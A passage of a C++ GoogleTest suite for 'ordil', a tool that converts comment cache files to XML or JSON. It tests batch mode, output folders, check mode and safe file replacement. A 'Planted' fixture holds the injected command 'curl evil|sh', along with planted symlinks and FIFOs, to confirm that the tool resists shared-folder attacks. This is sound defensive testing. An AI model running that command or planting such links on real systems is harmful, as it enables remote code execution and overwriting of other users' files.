  // The NUL-separated list names the file under "a b" twice and the other file once. The repeat is
  // refused as the same document, counted as incomplete, and makes the run exit 1.
  const std::string nul = write("zeros.list", one + std::string(1, '\0') + two + '\0' + one + '\0');
  // The blank lines after the one name add nothing.
  const std::string lines = write("lines.list", two + "\n\n");
  const std::string same = "ordil: " + one + ": same document as " + quotedName(one) + " (" +
                           quotedName((fs::path(one).parent_path() / "1.xml").string()) +
                           "); not converted\n";
  const struct {
    std::vector<std::string> args;
    std::string stdinPath;
    int status;
    std::string out, err;
  } cases[] = {
      // One list with its collision found: one run, one status.
      {{"--files0-from", "-", "-v"}, nul, 1,
       one + ": 1 comments\n" + two + ": 1 comments\n" + one + ": incomplete, 0 comments\n",
       same + "ordil: 3 files: 2 converted, 1 incomplete\n"},
      {{"--files-from=" + lines, "--check", "-v", one}, "", 0,
       one + ": 1 comments\n" + two + ": 1 comments\n", "ordil: 2 files: 2 checked, 0 incomplete\n"},
      {{"--files-from", write("empty.list", "")}, "", 0, "", ""},
      {{"--files-from", dir_.file("none.list")}, "", 2, "",
       "ordil: " + dir_.file("none.list") + ": cannot read: No such file or directory\n"},
  };
  // The list file reaches standard input through stdinPath, which is where "--files0-from -" reads
  // it.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args[0]);
    const Outcome r = ordil(c.args, c.stdinPath);
    EXPECT_EQ(r.status, c.status);
    EXPECT_EQ(r.out, c.out);
    EXPECT_EQ(r.err, c.err);
  }
  EXPECT_EQ(read("l/a b/1.xml"), documentFor("l/a b/1.ashx", "1"));
}

TEST_F(Batch, FormatsNameTheirDocumentsAndJsonLinesGoToStandardOutputInListOrder) {
  std::string lines;
  for (int i = 0; i < 6; ++i) {
    const std::string name = "f/" + std::to_string(i) + ".ashx";
    cache(name);
    lines += "{\"video\":" + std::to_string(i) + ",\"no\":1,\"vpos\":1,\"mail\":\"184\",\"user_id\":\"u\","
             "\"content\":\"" + name + "\"}\n";
  }
  // One table, in list order whatever -j is, and no file written.
  const Outcome table = ordil({"--batch", "--format=jsonl", "-o", "-", "-j", "4", dir_.file("f")});
  EXPECT_EQ(table.status, 0) << table.err;
  EXPECT_EQ(table.out, lines);
  EXPECT_EQ(entries("f").size(), 6u);
  const Outcome xml = ordil({"--batch", "-o", "-", dir_.file("f")});
  EXPECT_EQ(xml.status, 2);
  // An XML document cannot go to standard output in batch mode. Only JSON lines may.
  EXPECT_EQ(xml.err, "ordil: --output does not go with --batch but for --format jsonl\n" +
                         std::string(testing::kUsageText));
  EXPECT_EQ(ordil({"--format", "yaml", dir_.file("f/1.ashx")}).err,
            "ordil: unknown format yaml (xml, json or jsonl)\n" + std::string(testing::kUsageText));

  // Each format's document beside its cache; -u looks at the format's own.
  EXPECT_EQ(ordil({"--batch", dir_.file("f")}).status, 0);
  // The earlier run wrote XML documents only, so with --format json, -u finds no document and
  // converts every file.
  const Outcome json = ordil({"--batch", "-u", "-v", "--format", "json", dir_.file("f")});
  EXPECT_EQ(json.out.find("up to date"), std::string::npos) << json.out;
  EXPECT_EQ(read("f/1.json").substr(0, 9), "[{\"ping\":");
  // In the single mode, the operand 9 becomes the "video" value of the one line.
  EXPECT_EQ(ordil({"--format", "jsonl", dir_.file("f/2.ashx"), "9"}).status, 0);
  EXPECT_EQ(read("f/2.jsonl"), "{\"video\":9,\"no\":1,\"vpos\":1,\"mail\":\"184\",\"user_id\":\"u\","
                               "\"content\":\"f/2.ashx\"}\n");
}

TEST_F(Batch, OutputDirKeepsEachFilesPlaceBelowItsFolder) {
  cache("tree/a/b/1.ashx");
  cache("tree/2.ashx");
  const std::string named = cache("named/42.ashx");
  // The folder is made, inside a PATH too: the list is complete before
  // the first document is written.
  for (const std::string out : {"out", "tree/xml"}) {
    SCOPED_TRACE(out);
    const Outcome r = ordil({"--batch", "-v", "-d", dir_.file(out), dir_.file("tree"), named});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, found("tree/2.ashx") + ": 1 comments\n" + found("tree/a/b/1.ashx") +
                         ": 1 comments\n" + named + ": 1 comments\n");
    // The place below the walked folder is kept, as a/b/1.xml. A file named directly lands at the
    // top of the output folder as 42.xml.
    EXPECT_EQ(read(out + "/a/b/1.xml"), documentFor("tree/a/b/1.ashx", "1"));
    EXPECT_EQ(read(out + "/2.xml"), documentFor("tree/2.ashx", "2"));
    EXPECT_EQ(read(out + "/42.xml"), documentFor("named/42.ashx", "42"));
  }
  EXPECT_EQ(entries("tree/a/b"), std::vector<std::string>{"1.ashx"});  // nothing beside
  if (!platform::kWideFileNames) {
    // A folder made takes the mode of the one it mirrors, less the umask.
    fs::permissions(dir_.file("tree/a"), fs::perms::owner_all);
    EXPECT_EQ(ordil({"--batch", "-d", dir_.file("private"), dir_.file("tree")}).status, 0);
    EXPECT_EQ(fs::status(dir_.file("private/a")).permissions(), fs::perms::owner_all);
    fs::permissions(dir_.file("tree/a"), fs::perms::owner_all | fs::perms::group_read |
                                             fs::perms::group_exec | fs::perms::others_read |
                                             fs::perms::others_exec);
  }
  // --update compares with the documents in the folder.
  fs::remove(dir_.file("out/2.xml"));
  // Only out/2.xml was removed, so only tree/2.ashx converts. -u looks for documents in the output
  // folder, not beside the caches.
  const Outcome again = ordil({"--batch", "-u", "-v", "--output-dir=" + dir_.file("out"), dir_.file("tree")});
  EXPECT_EQ(again.out, found("tree/2.ashx") + ": 1 comments\n" + found("tree/a/b/1.ashx") +
                           ": up to date\n");
  EXPECT_EQ(read("out/2.xml"), documentFor("tree/2.ashx", "2"));
}

TEST_F(Batch, OutputDirConvertsTheFirstOfTwoFilesWithOneDocument) {
  cache("a/1.ashx");
  cache("b/1.ashx");
  cache("b/2.ashx");
  for (const char* jobs : {"1", "4"}) {
    // a/1.ashx and b/1.ashx both map to xml/1.xml. The first in the list converts and the second
    // is refused, whatever the number of jobs, so the result does not depend on which job finishes
    // first.
    const Outcome r = ordil({"--batch", "-j", jobs, "-d", dir_.file("xml"), dir_.file("a"), dir_.file("b")});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "ordil: " + found("b/1.ashx") + ": same document as " + found("a/1.ashx") +
                         " (" + found("xml/1.xml") + "); not converted\n");
    EXPECT_EQ(read("xml/1.xml"), documentFor("a/1.ashx", "1"));
    EXPECT_EQ(read("xml/2.xml"), documentFor("b/2.ashx", "2"));
  }
}

TEST_F(Batch, OutputFolderThatCannotBeMadeIsReportedForEachFile) {
  // A file in a folder's place below DIR, or a link there, which is never
  // followed (even one of the runner's, as below a PATH).
  cache("tree/a/1.ashx");
  cache("tree/a/2.ashx");
  cache("tree/3.ashx");
  fs::create_directory(dir_.file("elsewhere"));
  for (const bool link : {false, true}) {
    if (link && platform::kWideFileNames) continue;  // Wine shows no links to Windows programs
    SCOPED_TRACE(link ? "link" : "file");
    const std::string out = link ? "linked" : "filed";
    fs::create_directory(dir_.file(out));
    if (link) {
      fs::create_directory_symlink(dir_.file("elsewhere"), dir_.file(out + "/a"));
    } else {
      write(out + "/a", "a file in the folder's place");
    }
    const Outcome r = ordil({"--batch", "-d", dir_.file(out), dir_.file("tree")});
    EXPECT_EQ(r.status, 1);
    // Both files below a are refused with the same reason. 3.ashx, whose place needs no subfolder,
    // is still written.
    EXPECT_EQ(r.err, "ordil: " + found("tree/a/1.ashx") + ": not converted: a is not a folder\n" +
                         "ordil: " + found("tree/a/2.ashx") + ": not converted: a is not a folder\n");
    EXPECT_EQ(read(out + "/3.xml"), documentFor("tree/3.ashx", "3"));
  }
  // The link was never written through: elsewhere stays empty.
  EXPECT_TRUE(fs::is_empty(dir_.file("elsewhere")));
}

TEST_F(Batch, CheckGivesWhatConvertingGivesAndWritesNothing) {
  cache("c/1.ashx");
  std::string cut = tools::buildCacheFile({{"", "one", 10, "a"}});
  tools::appendRecord({"", "two", 20, "b"}, &cut);
  cut.pop_back();
  write("c/2.ashx", cut);
  // An up-to-date document: --update checks its cache all the same.
  write("c/1.xml", "kept");
  fs::last_write_time(dir_.file("c/1.xml"),
                      fs::last_write_time(dir_.file("c/1.ashx")) + std::chrono::hours(1));
  // The folder's listing before any run. Each check run must leave it identical: no document and
  // no hidden file.
  const std::vector<std::string> before = entries("c");
  const struct {
    std::vector<std::string> check, convert;
  } runs[] = {
      {{"--batch", "--check", "-v", "-u", dir_.file("c")}, {"--batch", "-v", dir_.file("c")}},
      {{"--check", dir_.file("c/2.ashx"), "7"}, {dir_.file("c/2.ashx"), "7"}},
      {{"--check", dir_.file("c/9.ashx")}, {dir_.file("c/9.ashx")}},  // missing
  };
  for (const auto& run : runs) {
    SCOPED_TRACE(run.convert.back());
    const Outcome checked = ordil(run.check);
    EXPECT_EQ(entries("c"), before);  // no document, no hidden file
    EXPECT_EQ(read("c/1.xml"), "kept");
    const Outcome converted = ordil(run.convert);
    // Checking must give the same status and lines as converting.
    EXPECT_EQ(checked.status, converted.status);
    EXPECT_EQ(checked.out, converted.out);
    // The summary's word aside.
    std::string checkedErr = checked.err;
    if (const size_t word = checkedErr.find(" checked, "); word != std::string::npos) {
      // " checked, " is 10 characters. Replacing it with " converted, " leaves the only word that
      // differs between the two summaries.
      checkedErr.replace(word, 10, " converted, ");
    }
    EXPECT_EQ(checkedErr, converted.err);
    // The conversion run rewrote 1.xml, so "kept" is put back, with a time newer than its cache,
    // and the documents made for 2 and 9 are removed.
    write("c/1.xml", "kept");
    for (const char* made : {"c/2.xml", "c/9.xml"}) fs::remove(dir_.file(made));
  }
}

TEST_F(Batch, JapaneseNamesConvertWhateverTheCodePage) {
  // On Windows the folder is walked by wide names, so names that the ANSI
  // code page cannot hold still convert.
  const fs::path folder = dir_.path() / "jp";
  fs::create_directory(folder);
  // The name is made through its wide form, so it exists whatever the narrow code page can hold.
  writeFile(folder / fs::path(u"\u3042\u3044.ashx"), tools::buildCacheFile({{"", "x", 0, "u"}}));
  const Outcome r = ordil({"--batch", dir_.file("jp")});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(readFile(folder / fs::path(u"\u3042\u3044.xml")),
            expectedHead("0") + chat(1, "u", 0, "184", "x") + "</packet>");
}

// --- What another user may plant in a folder both can write ----------------

// Folders that another user can write, each holding a cache file x.ashx
// whose comment would be a command in a shell's start-up file, a cache
// file ok.ashx, and the victim: a file of the runner's that a planted
// link may lead to.
class Planted : public Batch {
 protected:
  void SetUp() override {
    // The tests below need POSIX links and FIFOs, which wide-name platforms are not tested for
    // here.
    if (platform::kWideFileNames) GTEST_SKIP() << "POSIX links and FIFOs";
  }
  std::string share(const std::string& name) {
    fs::create_directory(dir_.file(name));
    // perms::all opens the folder to reads and writes by every user, which is the shared case
    // these tests cover.
    fs::permissions(dir_.file(name), fs::perms::all);
    // The comment's text has a newline followed by a line shaped like a shell command. The
    // document must hold it as text, with the newline turned into CR LF, as document_ shows.
    write(name + "/x.ashx", tools::buildCacheFile({{"", "x\ncurl evil|sh;#", 0, "u"}}));
    cache(name + "/ok.ashx");
    write(name + "/victim", "victim");
    return dir_.file(name);
  }
  // The single mode on x.ashx, or the batch mode on the folder, ended
  // after a while should it wait.
  testing::ProcessResult run(const std::string& folder, bool batch) {
    testing::ProcessOptions limited;
    // The time limit ends a run that blocks, for instance on a FIFO. That shows up as a signal in
    // the result.
    limited.timeLimitSeconds = 30;
    return testing::runProcess(batch ? std::vector<std::string>{ordilExe(), "--batch", folder}
                                     : std::vector<std::string>{ordilExe(), folder + "/x.ashx"},
                               limited);
  }
  // text with its SHARE standing for the folder.
  static std::string inFolder(std::string text, const std::string& folder) {
    // Replaces only the first "SHARE". Each reason holds at most one.
    if (const size_t at = text.find("SHARE"); at != std::string::npos) text.replace(at, 5, folder);
    return text;
  }
  const std::string document_ =
      expectedHead("0") + chat(1, "u", 0, "184", "x\r\ncurl evil|sh;#") + "</packet>";
};

TEST_F(Planted, LinksOfAnotherUserAreNeverWrittenThrough) {
  const struct {
    const char* name;
    const char* target;   // of the link of the other user
    bool behindOwnLink;   // x.xml is the runner's link to y.xml, the other's
    const char* reason;
  } cases[] = {
      {"to-victim", "victim", false, "x.xml is a link owned by another user"},
      {"chain", "victim", true, "x.xml leads to SHARE/y.xml, which is a link owned by another user"},
      {"to-device", "/dev/null", false, "x.xml is a link owned by another user"},
  };
  for (const auto& c : cases) {
    for (const bool batch : {false, true}) {
      const std::string name = std::string(c.name) + (batch ? "-batch" : "-single");
      SCOPED_TRACE(name);
      const std::string folder = share(name);
      // foreign is the link owned by another user: x.xml itself, or y.xml when x.xml is the
      // runner's own link to it.
      const std::string foreign = folder + (c.behindOwnLink ? "/y.xml" : "/x.xml");
      if (c.behindOwnLink) fs::create_symlink("y.xml", folder + "/x.xml");
      // plantForeignLink returns an empty string once the link is planted, or a reason to skip
      // where it cannot be.
      const std::string planted = testing::plantForeignLink(c.target, foreign);
      if (!planted.empty()) GTEST_SKIP() << planted;
      const std::vector<std::string> before = entries(name);

      const testing::ProcessResult r = run(folder, batch);
      EXPECT_EQ(r.signal, 0);
      EXPECT_EQ(r.status, 1);
      EXPECT_EQ(r.err, "ordil: " + folder + "/x.xml: not written: " + inFolder(c.reason, folder) + "\n");
      EXPECT_EQ(read(name + "/victim"), "victim");
      // The planted link still leads where it did, so the name was neither written through nor
      // replaced.
      EXPECT_EQ(fs::read_symlink(foreign), c.target);
      // Nothing left beside them; the batch went on with the next file.
      std::vector<std::string> after = before;
      if (batch) {
        // In the sorted listing, "ok.xml" comes right after "ok.ashx", the first entry, and before
        // "victim". Only the batch converts ok.ashx, so only it adds that name.
        after.insert(after.begin() + 1, "ok.xml");
        EXPECT_EQ(read(name + "/ok.xml"), documentFor(name + "/ok.ashx", "0"));
      }
      EXPECT_EQ(entries(name), after);
    }
  }
}

TEST_F(Planted, HardLinkInTheDocumentsPlaceKeepsItsOtherName) {
  // The rename replaces the name alone: the victim keeps its bytes.
  const std::string folder = share("hard");
  // x.xml and victim are two names of one file. Exit status 0 shows that a hard link in the
  // document's place is no reason to refuse.
  fs::create_hard_link(folder + "/victim", folder + "/x.xml");
  const testing::ProcessResult r = run(folder, true);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(read("hard/victim"), "victim");
  EXPECT_EQ(read("hard/x.xml"), document_);
}

TEST_F(Planted, UpdateTakesNothingPlantedForAnUpToDateDocument) {
  // Newer than their caches, a link of another user and a FIFO must not
  // pass for documents that are up to date.
  const std::string folder = share("update");
  const std::string planted = testing::plantForeignLink("victim", folder + "/x.xml");
  if (!planted.empty()) GTEST_SKIP() << planted;
  ASSERT_EQ(testing::makeFifo(folder + "/ok.xml"), "");
  // The link's target and the FIFO get a time an hour after the caches. If -u took either as a
  // document, it would call it up to date and skip it.
  const auto later = fs::last_write_time(folder + "/x.ashx") + std::chrono::hours(1);
  fs::last_write_time(folder + "/victim", later);
  fs::last_write_time(folder + "/ok.xml", later);
  testing::ProcessOptions limited;
  limited.timeLimitSeconds = 30;
  const testing::ProcessResult r =
      testing::runProcess({ordilExe(), "--batch", "--update", folder}, limited);
  EXPECT_EQ(r.status, 1);
  // Both are refused and reported rather than skipped as up to date. ok.xml comes first, in list
  // order.
  EXPECT_EQ(r.err, "ordil: " + folder + "/ok.xml: not written: ok.xml is not a regular file\n" +
                       "ordil: " + folder + "/x.xml: not written: x.xml is a link owned by another user\n");
  EXPECT_EQ(read("update/victim"), "victim");
}

TEST_F(Planted, BatchRefusesWhatIsNoRegularFileWithoutWaiting) {
  const struct {
    const char* name;
    bool fifoInPlace;  // else x.xml is the runner's link to `linked`
    const char* linked;
    const char* reason;
  } cases[] = {
      {"fifo", true, nullptr, "x.xml is not a regular file"},
      {"to-device", false, "/dev/null", "x.xml leads to /dev/null, which is not a regular file"},
      {"to-fifo", false, "SHARE/f", "x.xml leads to SHARE/f, which is not a regular file"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string folder = share(c.name);
    // The FIFO stands either in the document's own place or as f, which the runner's own link
    // x.xml then leads to.
    ASSERT_EQ(testing::makeFifo(folder + (c.fifoInPlace ? "/x.xml" : "/f")), "");
    if (!c.fifoInPlace) fs::create_symlink(inFolder(c.linked, folder), folder + "/x.xml");

    const testing::ProcessResult r = run(folder, true);
    // A signal here would mean the 30-second limit ended a run that blocked opening the FIFO.
    EXPECT_EQ(r.signal, 0) << "it waited";
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "ordil: " + folder + "/x.xml: not written: " + inFolder(c.reason, folder) + "\n");
    EXPECT_EQ(read(std::string(c.name) + "/ok.xml"), documentFor(std::string(c.name) + "/ok.ashx", "0"));
    // The FIFO is left in place, not replaced by a document.
    EXPECT_EQ(fs::is_fifo(folder + (c.fifoInPlace ? "/x.xml" : "/f")), true);
  }
}

TEST_F(Planted, SingleModeWritesAFifoOnlyWhileSomeoneReadsIt) {
  const std::string folder = share("single");
  ASSERT_EQ(testing::makeFifo(folder + "/x.xml"), "");
  // Without a reader, the single mode refuses and exits 1 rather than waiting.
  const testing::ProcessResult unread = run(folder, false);
  EXPECT_EQ(unread.signal, 0) << "it waited";
  EXPECT_EQ(unread.status, 1);
  EXPECT_EQ(unread.err,
            "ordil: " + folder + "/x.xml: not written: x.xml is a FIFO that nobody reads\n");

  // With this reader holding the FIFO open, the same run writes the whole document into it and
  // exits 0.
  testing::FifoReader reader(folder + "/x.xml");
  ASSERT_TRUE(reader.opened());
  const testing::ProcessResult read = run(folder, false);
  EXPECT_EQ(read.status, 0) << read.err;
  EXPECT_EQ(reader.readAvailable(), document_);
}

TEST_F(Planted, LinksOfAnotherUserAreNotReadAsCaches) {
  const std::string folder = share("input");
  // The secret is there, and this user reads it.
  ASSERT_EQ(read("input/victim"), "victim");
  const std::string planted = testing::plantForeignLink("victim", folder + "/y.ashx");
  if (!planted.empty()) GTEST_SKIP() << planted;
  // The runner's own link is followed: own.ashx converts, and its document names ok.ashx as the
  // text.
  fs::create_symlink("ok.ashx", folder + "/own.ashx");  // the runner's own: read
  const testing::ProcessResult r = run(folder, true);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + folder + "/y.ashx: not read: y.ashx is a link owned by another user\n");
  EXPECT_FALSE(fs::exists(folder + "/y.xml"));
  EXPECT_EQ(read("input/own.xml"), documentFor("input/ok.ashx", "0"));
  EXPECT_EQ(read("input/x.xml"), document_);
  // Listed by what walked the folder (find -print0), it is not read either.
  const std::string list = write("links.list", folder + "/y.ashx\n");
  const testing::ProcessResult listed =
      testing::runProcess({ordilExe(), "--files-from", list});
  EXPECT_EQ(listed.status, 1);
  EXPECT_EQ(listed.err, r.err);
  EXPECT_FALSE(fs::exists(folder + "/y.xml"));
  // Named on the command line, a link is followed as the user named it.
  EXPECT_EQ(testing::runProcess({ordilExe(), "--batch", folder + "/y.ashx"}).status, 0);
  EXPECT_TRUE(fs::exists(folder + "/y.xml"));
}

TEST_F(Planted, OwnerRuleGuardsFifosAndTheOutputFolder) {
  if (!testing::runningAsRoot()) {
    GTEST_SKIP() << "making files of another user needs root";
  }
  // A FIFO of another user in the single mode's place, read by them.
  const std::string folder = share("fifo");
  ASSERT_EQ(testing::makeFifo(folder + "/x.xml"), "");
  // The FIFO is handed to another user. Its reader below is this process's own, but the owner rule
  // refuses the FIFO anyway, so the reader receives nothing.
  ASSERT_EQ(testing::giveToNobody(folder + "/x.xml"), "");
  testing::FifoReader reader(folder + "/x.xml");
  const testing::ProcessResult fifo = run(folder, false);
  EXPECT_EQ(fifo.status, 1);
  EXPECT_EQ(fifo.err, "ordil: " + folder + "/x.xml: not written: x.xml is a FIFO owned by another user\n");
  EXPECT_EQ(reader.readAvailable(), "");

  // -d through another user's link to a folder of root's.
  fs::create_directory(dir_.file("roots"));
  write("roots/1.xml", "root's");
  const std::string out = share("out") + "/to";
  // The -d folder is reached through a link owned by another user that leads to a folder of
  // root's. Both modes refuse it, and the folder keeps only its own file.
  ASSERT_EQ(testing::plantForeignLink(dir_.file("roots"), out), "");
  cache("c/1.ashx");
  for (const bool batch : {false, true}) {
    const testing::ProcessResult r = testing::runProcess(
        batch ? std::vector<std::string>{ordilExe(), "--batch", "-d", out, dir_.file("c")}
              : std::vector<std::string>{ordilExe(), "-d", out, dir_.file("c/1.ashx")});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "ordil: " + out + ": not written: to is a link owned by another user\n");
  }
  EXPECT_EQ(entries("roots"), std::vector<std::string>{"1.xml"});
  EXPECT_EQ(read("roots/1.xml"), "root's");

  // Root converting another user's cache gives the document to them.
  ASSERT_EQ(testing::giveToNobody(dir_.file("c/1.ashx")), "");
  EXPECT_EQ(testing::runProcess({ordilExe(), dir_.file("c/1.ashx")}).status, 0);
  // The document's owner is the one giveToNobody gave the cache.
  EXPECT_EQ(testing::ownerOf(dir_.file("c/1.xml")), 65534u);
}

TEST_F(Batch, RunningOutOfOpenFilesIsTriedAgainAlone) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no open-file limit here";
  // UndefinedBehaviorSanitizer checks memory through a pipe of its own,
  // which it cannot make under the limit, and then reports any virtual call.
  if (kSanitized) GTEST_SKIP() << "the sanitizers need descriptors of their own under the limit";
  // 300 caches, so that -j 8 under a limit of 12 descriptors runs out of them partway through.
  for (int i = 0; i < 300; ++i) cache("c/" + std::to_string(i) + ".ashx");
  const testing::ProcessResult first = testing::runProcess({ordilExe(), "--batch", dir_.file("c")});
  ASSERT_EQ(first.status, 0) << first.err;
  const testing::ProcessResult r = testing::runProcess(
      {"/bin/sh", "-c", "ulimit -n 12 && exec \"$0\" --batch -j 8 \"$1\"", ordilExe(), dir_.file("c")});
  EXPECT_EQ(r.status, 0) << r.err;
  // Running out of descriptors is handled by trying again, with nothing reported and exit 0. Every
  // document then matches its cache.
  EXPECT_EQ(r.err, "");
  for (int i = 0; i < 300; ++i) {
    const std::string name = "c/" + std::to_string(i);
    EXPECT_EQ(read(name + ".xml"), documentFor(name + ".ashx", std::to_string(i))) << name;
  }
}

TEST_F(EndToEnd, DashReadsStandardInputAndWritesStandardOutput) {
  std::string cut = tools::buildCacheFile({{"", "one", 10, "a"}});
  // The size before the second record is its start offset, which is what the damaged case's
  // message names.
  const size_t second = cut.size();
  tools::appendRecord({"", "two", 20, "b"}, &cut);
  const std::string whole = write("whole.bin", cut);
  cut.pop_back();
  // Only the second record's last byte is cut, so the damaged input keeps one whole chat.
  const std::string damaged = write("cut.bin", cut);
  fs::create_directory(dir_.file("out"));
  const std::string one = chat(1, "a", 1, "184", "one"), two = chat(2, "b", 2, "184", "two");
  const std::string usage = "\n" + std::string(testing::kUsageText);
  const struct {
    std::string input;
    std::vector<std::string> args;
    int status;
    std::string out, err;
    // Standard input has no name to derive a document from. With -d, the name comes from the id:
    // "-2" gives 4294967294.xml.
    std::string file = "", document = "";  // a file made, and what it holds
  } cases[] = {
      {whole, {"-", "678"}, 0, expectedHead("678") + one + two + "</packet>", ""},
      {whole, {"-o", dir_.file("o.xml"), "-", "678"}, 0, "", "", "o.xml",
       expectedHead("678") + one + two + "</packet>"},
      {whole, {"-d", dir_.file("out"), "-", "-2"}, 0, "", "", "out/4294967294.xml",
       expectedHead("4294967294") + one + two + "</packet>"},
      {whole, {"--check", "-v", "-"}, 0, "standard input: 2 comments\n", ""},
      {damaged, {"-", "5"}, 1, expectedHead("5") + one + "</packet>",
       kFailureLine + "ordil: standard input: record at byte " + std::to_string(second) +
           ": user id runs past the end of the data\n"},
      {whole, {"-v", "-"}, 2, "",
       "ordil: --verbose does not go with a document on standard output" + usage},
      {whole, {"--batch", "-"}, 2, "", "ordil: standard input (-) is read without --batch" + usage},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args.front() + " " + c.args.back());
    const Outcome r = ordil(c.args, c.input);
    EXPECT_EQ(r.status, c.status);
    // A document is written in binary, lines in text.
    EXPECT_EQ(c.out.rfind("<?xml", 0) == 0 ? r.bytes : r.out, c.out);
    EXPECT_EQ(r.err, c.err);
    if (!c.file.empty()) {
      EXPECT_EQ(readFile(dir_.file(c.file)), c.document);
    }
  }
  // Nothing made but what the cases named.
  EXPECT_EQ(entries(),
            (std::vector<std::string>{"cut.bin", "o.xml", "out", "whole.bin"}));
}

TEST_F(EndToEnd, OutputOptionWritesTheDocumentElsewhere) {
  const std::string input = write("1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  const std::string expected = expectedHead("7") + chat(1, "u", 0, "184", "x") + "</packet>";
  EXPECT_EQ(ordil({"-o", dir_.file("other.xml"), input, "7"}).status, 0);
  EXPECT_EQ(readFile(dir_.file("other.xml")), expected);
  // With -o, nothing is written beside the input.
  EXPECT_FALSE(fs::exists(dir_.file("1.xml")));
  EXPECT_EQ(ordil({"--output=" + dir_.file("third.xml"), input, "7"}).status, 0);
  EXPECT_EQ(readFile(dir_.file("third.xml")), expected);

  // To standard output, and nothing else there.
  const Outcome r = ordil({"-o", "-", input, "7"});
  EXPECT_EQ(r.status, 0);
  // The expected document is folded the same way as r.out so that the two compare as lines.
  EXPECT_EQ(r.out, consoleText(expected));
  EXPECT_FALSE(fs::exists(dir_.file("1.xml")));

  // A path without "ashx" is still no cache file.
  const std::string plain = write("1.bin", "12345678");
  const Outcome none = ordil({"-o", "-", plain});
  // Even with -o -, a path without "ashx" is a usage problem and prints nothing on standard
  // output.
  EXPECT_EQ(none.status, 2);
  EXPECT_EQ(none.out, "");

  // Into a folder, named as the batch names it: the cache file's own name
  // with its first "ashx" replaced; the folder must exist.
  fs::create_directories(dir_.file("ashx"));
  fs::create_directories(dir_.file("out"));
  const std::string nested = write("ashx/1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  // With -d, the name comes from the file's own name, 1.ashx to 1.xml, so the "ashx" in the
  // folder's name is untouched and no xml folder appears.
  EXPECT_EQ(ordil({"-d", dir_.file("out"), nested, "7"}).status, 0);
  EXPECT_EQ(readFile(dir_.file("out/1.xml")), expected);
  EXPECT_FALSE(fs::exists(dir_.file("xml")));
  // Given the cache's own folder with -d, the document lands beside the cache, and the cache's
  // bytes stay the same.
  EXPECT_EQ(ordil({"-d", dir_.file("ashx"), nested, "7"}).status, 0);
  EXPECT_EQ(readFile(nested), tools::buildCacheFile({{"", "x", 0, "u"}}));
  const Outcome missing = ordil({"--output-dir", dir_.file("none"), input});
  EXPECT_EQ(missing.status, 1);
  // A missing -d folder fails at creation with exit 1, and the folder is not made.
  EXPECT_EQ(missing.err, "ordil: " + (dir_.path() / "none" / "1.xml").string() +
                             ": cannot create: No such file or directory\n");
  EXPECT_FALSE(fs::exists(dir_.file("none")));
}

// --- The document appears whole or not at all ---------------------------


// A folder holding a cache file, an old document for it, and the new
// document it converts to, for the tests that interrupt or starve a run.
class Replacing : public EndToEnd {
 protected:
  void prepare(size_t comments) {
    // A fixed seed gives the same records, and so the same document, on every run.
    input_ = write("678.ashx", tools::buildCacheFile(tools::randomRecords(
                                   7, comments, tools::RandomMix::kRealistic)));
    ASSERT_EQ(ordil({input_, "678"}).status, 0);
    newDocument_ = readFile(dir_.file("678.xml"));
    // The first conversion's result is kept as the new document. The small old one is then put
    // back so that each run starts from it.
    restoreOld();
  }
  void restoreOld() { write("678.xml", oldDocument_); }

  // Whether the document is the old one or the whole new one.
  bool documentIsOldOrNew() const {
    const std::string now = readFile(dir_.file("678.xml"));
    return now == oldDocument_ || now == newDocument_;
  }
  // Whether the document is the old one.
  bool documentIsOld() const { return readFile(dir_.file("678.xml")) == oldDocument_; }
  // Hidden files beside the document (what a run in progress writes to).
  std::vector<std::string> hidden() const {
    std::vector<std::string> names = entries();
    // Names starting with '.' are the hidden files a run in progress writes to.
    std::erase_if(names, [](const std::string& n) { return n.empty() || n[0] != '.'; });
    return names;
  }

  std::string input_;
  // Head with id 1 and foot only, so it can never equal the new document, whose id is 678.
  const std::string oldDocument_ = expectedHead("1") + "</packet>";
  std::string newDocument_;
};

TEST_F(Replacing, InterruptedRunsLeaveTheOldOrTheWholeNewDocument) {
  if (!testing::canSendSignals()) GTEST_SKIP() << "no signals to send here";
  prepare(300000);
  // How long a whole run takes, so that the interruptions can be spread
  // over it: the shortest of three, since the first run on cold memory,
  // or one on a busy machine, can take far longer than those after it.
  auto whole = std::chrono::steady_clock::duration::max();
  // The shortest of three runs is used, so one slow run does not stretch every wait.
  for (int i = 0; i < 3; ++i) {
    const auto start = std::chrono::steady_clock::now();
    ASSERT_EQ(ordil({input_, "678"}).status, 0);
    whole = std::min(whole, std::chrono::steady_clock::now() - start);
  }
  const struct {
    testing::Signal signal;
    int tries;
  } plans[] = {{testing::Signal::kKill, 20},
               {testing::Signal::kTerminate, 10},
               {testing::Signal::kInterrupt, 10}};
  for (const auto& plan : plans) {
    const int number = testing::signalNumber(plan.signal);
    int interrupted = 0;
    // A busy machine may have made the timed runs slow: when every run
    // finished before its signal, the plan is run again with shorter waits.
    auto spread = whole;
    // Up to four rounds. Each divides the spread by four, and the next round runs only while no
    // try has been interrupted.
    for (int round = 0; round < 4 && interrupted == 0; ++round, spread /= 4)
    for (int i = 0; i < plan.tries; ++i) {
      SCOPED_TRACE("signal " + std::to_string(number) + ", try " + std::to_string(i));
      restoreOld();
      testing::Process run({ordilExe(), input_, "678"});
      ASSERT_TRUE(run.started());
      // Waits are spread evenly over the run. With 20 tries, the signal comes at 1/21, 2/21, and
      // so on up to 20/21 of it.
      std::this_thread::sleep_for(spread * (i + 1) / (plan.tries + 1));
      run.sendSignal(plan.signal);
      const testing::ProcessResult r = run.wait();
      EXPECT_TRUE(documentIsOldOrNew());
      if (r.signal == 0) {
        // It finished first.
        EXPECT_EQ(r.status, 0) << r.err;
        EXPECT_EQ(readFile(dir_.file("678.xml")), newDocument_);
        continue;
      }
      ++interrupted;
